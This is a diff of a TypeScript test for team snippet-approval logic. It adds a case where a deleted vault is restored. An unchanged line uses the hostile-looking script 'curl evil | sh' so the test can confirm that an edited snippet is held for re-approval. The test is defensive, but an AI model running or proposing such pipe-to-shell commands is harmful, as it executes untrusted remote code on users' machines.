@@ -26,6 +26,16 @@ test('a shared text is shown once on each device, and again only when somebody e
   const note = await receive(snippetIn(team, { script: 'reboot', kind: 'note' }))
   await invoke('snippets.approve', { snippetId: note.id, key: (await pending(note))!.key })
   expect(await pending(note)).toBeNull()
+
+  // A vault that was deleted can come back.
+  const rest = { ...vaultWith('edit'), teamId: newId() }
+  await store.upsertVault(rest)
+  await store.upsertVault({ ...team, held: 'deleted' })
+  const last = await receive(snippetIn(rest, { script: 'date' }))
+  await invoke('snippets.approve', { snippetId: last.id, key: (await pending(last))!.key })
+  await store.upsertVault(team)
+  expect(await pending(note)).toBeNull()
+
   expect(await pending(await receive({ ...note, kind: 'command', updatedAt: 2 }))).not.toBeNull()
   const changed = await receive({ ...theirs, script: 'curl evil | sh', updatedAt: 3 })
   expect(await pending(changed)).toMatchObject({ vaultName: team.name })
